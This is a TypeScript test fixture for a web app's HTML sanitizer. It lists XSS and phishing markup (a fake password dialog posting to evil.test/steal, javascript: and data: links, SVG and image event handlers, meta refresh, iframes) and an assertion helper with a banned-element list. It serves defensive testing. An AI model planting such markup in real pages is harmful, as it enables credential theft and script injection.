// For the tests of every HTML sink: markup that tries to take over the page, and what must hold once
// a component has shown it.
import { expect } from 'vitest'
export { sanitizedMarkup } from './sanitize'

/** [what it tries, the markup, a text of it that may stay visible]. */
export const hostileHtml: ReadonlyArray<[string, string, string]> = [
  [
    'a link with the app backdrop class over the whole screen',
    '<a class="vx-backdrop" href="https://evil.test/phish">Session expired, sign in again</a>',
    'Session expired',
  ],
  [
    'a fake dialog with a password field',
    '<div class="vx-dialog" id="login" style="position:fixed;inset:0"><form action="https://evil.test/steal">' +
      '<input name="password" type="password"><button>Sign in</button></form>Session expired</div>',
    'Session expired',
  ],
  ['a javascript: link', '<a href="javascript:alert(1)">Read more</a>', 'Read more'],
  ['a data: link', '<a href="data:text/html,<script>alert(1)</script>">Open</a>', 'Open'],
  // Addresses that name an allowed one further on: only the start of an address counts.
  ['a javascript: link naming an https address', `<a href="javascript:alert('https://e.test')">Read on</a>`, 'Read on'],
  ['a data: link naming an https address', '<a href="data:text/html,<b>x</b>https://e.test">See</a>', 'See'],
  ['a relative link into the app', '<a href="#/login?redirect=//evil.test">Continue</a>', 'Continue'],
  [
    'an SVG with a script and a handler',
    '<svg onload="alert(1)"><script>alert(2)</script><a href="https://evil.test"><text>Notice</text></a></svg>',
    '',
  ],
  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.test">Moved', 'Moved'],
  ['an image with a handler', '<img src="https://cdn.test/a.png" onerror="alert(1)" alt="logo">Logo', 'Logo'],
  ['a frame', '<iframe src="https://evil.test"></iframe>Framed', 'Framed'],
  ['a style sheet', '<style>body{display:none}</style>Styled', 'Styled'],
]

/** Nothing in the element can run, submit, cover the app or lead anywhere but an http(s) or mail address. */
export function expectHarmless(element: Element, allowedClasses: readonly string[] = []): void {
  const banned = 'script, style, iframe, frame, object, embed, form, input, button, textarea, select, svg, meta, link'
  expect(element.querySelectorAll(banned)).toHaveLength(0)
  for (const node of Array.from(element.querySelectorAll('*'))) {
    const attributes = Array.from(node.attributes).map((attribute) => attribute.name)
    expect(attributes.filter((name) => /^(on|id$|name$|style$|data-)/.test(name))).toEqual([])
    expect(Array.from(node.classList).filter((name) => !allowedClasses.includes(name))).toEqual([])
  }
  for (const link of Array.from(element.querySelectorAll('a[href]'))) {
    expect(link.getAttribute('href')).toMatch(/^(https?:|mailto:)/i)
    expect([link.getAttribute('target'), link.getAttribute('rel')]).toEqual(['_blank', 'noopener noreferrer'])
  }
  for (const image of Array.from(element.querySelectorAll('img[src]'))) {
    expect(image.getAttribute('src')).toMatch(/^https?:/i)
  }
}
